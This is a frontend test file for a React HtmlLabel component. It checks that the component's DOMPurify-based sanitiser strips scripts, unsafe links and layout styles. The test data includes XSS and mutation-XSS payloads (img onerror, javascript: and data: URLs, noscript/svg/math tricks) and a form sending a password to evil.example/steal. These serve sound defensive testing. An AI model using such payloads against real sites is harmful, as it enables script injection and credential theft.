import { render } from '@testing-library/react';
import { describe, expect, onTestFinished, test, vi } from 'vitest';
import { HtmlLabel } from './HtmlLabel';

test('links open beside the app, tag styles apply, scripts are dropped', () => {
  const { container, rerender } = render(
    <HtmlLabel
      html={'<p>See <a href="https://example.org/terms">terms</a></p><script>window.x = 1</script>'}
      tagsStyles={{ p: { color: '#000000', fontSize: 14 }, a: { fontWeight: 'bold' } }}
    />,
  );
  const link = container.querySelector('a')!;
  expect(link.getAttribute('target')).toBe('_blank');
  expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  expect(link.style.fontWeight).toBe('bold');
  expect(container.querySelector('p')!.style.fontSize).toBe('14px');
  expect(container.querySelector('script')).toBeNull();
  rerender(<HtmlLabel html={null} />);
  expect(container.textContent).toBe('');
});

test('before the sanitiser has loaded the box stays empty; then it shows the sanitised markup', async () => {
  vi.resetModules();
  // A fresh module graph: the sanitiser of this one has not loaded yet.
  const [{ render: renderFresh, waitFor }, { HtmlLabel: Fresh }] = await Promise.all([
    import('@testing-library/react'),
    import('./HtmlLabel'),
  ]);
  const { container } = renderFresh(<Fresh html={'<p>Hello<img src="x" onerror="window.y = 1"></p>'} />);
  expect(container.innerHTML).not.toContain('Hello');
  await waitFor(() => expect(container.textContent).toBe('Hello'));
  expect(container.innerHTML).not.toContain('onerror');
});

test('a sanitiser that failed to load leaves the box empty, and the next label loads it again', async () => {
  vi.resetModules();
  let offline = true;
  vi.doMock('dompurify', async () => {
    if (offline) throw new Error('offline');
    return vi.importActual('dompurify');
  });
  onTestFinished(() => vi.doUnmock('dompurify'));
  const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
  const [{ render: renderFresh, waitFor }, { HtmlLabel: Fresh }] = await Promise.all([
    import('@testing-library/react'),
    import('./HtmlLabel'),
  ]);
  const first = renderFresh(<Fresh html="<p>Hello</p>" />);
  await waitFor(() => expect(warn).toHaveBeenCalled());
  expect(first.container.textContent).toBe('');
  offline = false;
  const second = renderFresh(<Fresh html="<p>Again</p>" />);
  await waitFor(() => expect(second.container.textContent).toBe('Again'));
});

describe('a hostile label keeps only its text formatting', () => {
  const shown = (html: string) => render(<HtmlLabel html={html} testID="label" />).getByTestId('label');

  test.each([
    ['a style element restyling the app', 'Next<style>body{display:none}</style>', 'Next', 'style'],
    [
      'a fixed overlay',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Tap here</div>',
      'Tap here',
      'div',
    ],
    [
      'a form carrying the typed password away',
      '<form action="https://evil.example/steal"><input name="pw" type="password"><button>Go</button></form>',
      'Go',
      'form, input, button',
    ],
    ['an image with a handler', '<img src="x" onerror="window.pwned=1">Pic', 'Pic', 'img, [onerror]'],
    ['a frame', '<iframe src="https://evil.example"></iframe>Frame', 'Frame', 'iframe'],
    // Markup that changes meaning when parsed a second time.
    [
      'a noscript mutation',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
      '',
      'img, noscript, [onerror]',
    ],
    [
      'an svg style mutation',
      '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
      '',
      'img, svg, style, [onerror]',
    ],
    [
      'a math table mutation',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
      '',
      'img, math, style, table, [onerror]',
    ],
  ])('%s', (_name, html, text, absent) => {
    const label = shown(html);
    expect(label.querySelectorAll(absent)).toHaveLength(0);
    expect(label.textContent).toContain(text);
    expect((window as { pwned?: unknown }).pwned).toBeUndefined();
  });

  test.each([
    ['tel:5551234567'],
    ['sms:5551234567'],
    ['mailto:someone@example.org'],
    ['ftp://files.example.org/x'],
    ['javascript:alert(1)'],
    [' jav&#x09;ascript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['/relative/page'],
  ])('a link to %s keeps its text, loses its address', (href) => {
    const label = shown(`<a href="${href}">Call us</a>`);
    const a = label.querySelector('a');
    expect(a?.hasAttribute('href') ?? false).toBe(false);
    expect(label.textContent).toBe('Call us');
  });

  test.each([['http://example.org/a'], ['HTTPS://example.org/b']])('a link to %s opens in a new tab', (href) => {
    const a = shown(`<a href="${href}">More</a>`).querySelector('a')!;
    expect(a.getAttribute('href')).toBe(href);
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  test('text tags and text styles stay; positioning and sizing go', () => {
    const label = shown(
      '<p style="text-align:center">A <b>bold</b>, <i>italic</i>, <u>underlined</u><br>line</p>' +
        '<ul><li><span style="color:rgb(255, 0, 0);background-color:yellow;font-size:18px;font-weight:700;' +
        'font-style:italic;text-decoration:underline;position:absolute;top:0;width:100vw;height:100vh;' +
        'display:none;opacity:0;transform:scale(9)">red</span></li></ul><ol><li>one</li></ol>',
    );
    for (const tag of ['p', 'b', 'i', 'u', 'br', 'ul', 'ol', 'li', 'span'])
      expect(label.querySelector(tag), tag).not.toBeNull();
    expect(label.querySelector('p')!.style.textAlign).toBe('center');
    const span = label.querySelector('span')!;
    expect(span.style.color).toBe('rgb(255, 0, 0)');
    expect(span.style.backgroundColor).toBe('yellow');
    expect(span.style.fontSize).toBe('18px');
    expect(span.style.fontWeight).toBe('700');
    expect(span.style.fontStyle).toBe('italic');
    expect(span.style.textDecoration).toContain('underline');
    for (const gone of ['position', 'top', 'width', 'height', 'display', 'opacity', 'transform'])
      expect(span.style.getPropertyValue(gone), gone).toBe('');
  });

  test('a background picture in a shorthand keeps only its colour', () => {
    const span = shown('<span style="background:url(https://evil.example/track.png) red">x</span>').querySelector(
      'span',
    )!;
    expect(span.getAttribute('style') ?? '').not.toMatch(/url/);
  });
});
